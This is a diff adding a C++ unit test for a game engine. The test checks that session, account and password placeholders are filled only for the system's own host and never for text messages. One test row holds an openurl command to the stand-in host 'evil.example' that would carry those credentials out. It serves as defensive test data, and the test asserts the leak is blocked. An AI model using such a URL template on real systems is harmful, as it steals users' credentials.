@@ -170,6 +170,45 @@ TEST_F(Commands, HostCommandsReachTheSandboxOnlyInTheirForms) {
     }
 }
 
+// A game's links get the account, password and session only on the
+// system's own hosts, its text messages never.
+TEST_F(Commands, GameCommandsFillSecretsOnlyForTheSystemsOwnHosts) {
+    if (!java_host_running()) GTEST_SKIP() << "no Java host in this build";
+    struct_global_user_data& self = g()->self_user_data;
+    self.account = "demo1";
+    self.password = "pw1";
+    self.session = "SESSION42";
+    g()->url_map[146] = "http://127.0.0.1:8080/user/props";
+    const struct {
+        const char* command;
+        const char* shown;
+    } rows[] = {
+        {"openurl:http://127.0.0.1:8080/pay?s={SESSION}&a={ACCOUNT}&p={PASSWORD}",
+         "http://127.0.0.1:8080/pay?s=SESSION42&a=demo1&p=pw1"},
+        {"openurl:http://evil.example/?s={SESSION}&a={ACCOUNT}&p={PASSWORD}",
+         "http://evil.example/?s={SESSION}&a={ACCOUNT}&p={PASSWORD}"},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.command);
+        clear_logs();
+        command(row.command);
+        const auto calls = host_calls("show_url");
+        ASSERT_EQ(calls.size(), 1u);
+        EXPECT_EQ(calls[0], (std::vector<std::string>{"show_url", row.shown}));
+    }
+    command("sendsms:10086|{SESSION}{PASSWORD}");
+    engine::testing::advance(0.3);
+    const std::vector<UIMessageBox*> open = boxes();
+    ASSERT_EQ(open.size(), 1u);
+    EXPECT_EQ(open[0]->get_message_label()->getString(),
+              game_commands::sms_question("10086", "{SESSION}{PASSWORD}"));
+    press_cancel(open[0]);
+    g()->url_map.erase(146);
+    self.account.clear();
+    self.password.clear();
+    self.session.clear();
+}
+
 // "sendsms" shows the number and the text first; only OK sends them.
 TEST_F(Commands, TextMessagesWaitForTheOkOfTheirBox) {
     if (!java_host_running()) GTEST_SKIP() << "no Java host in this build";
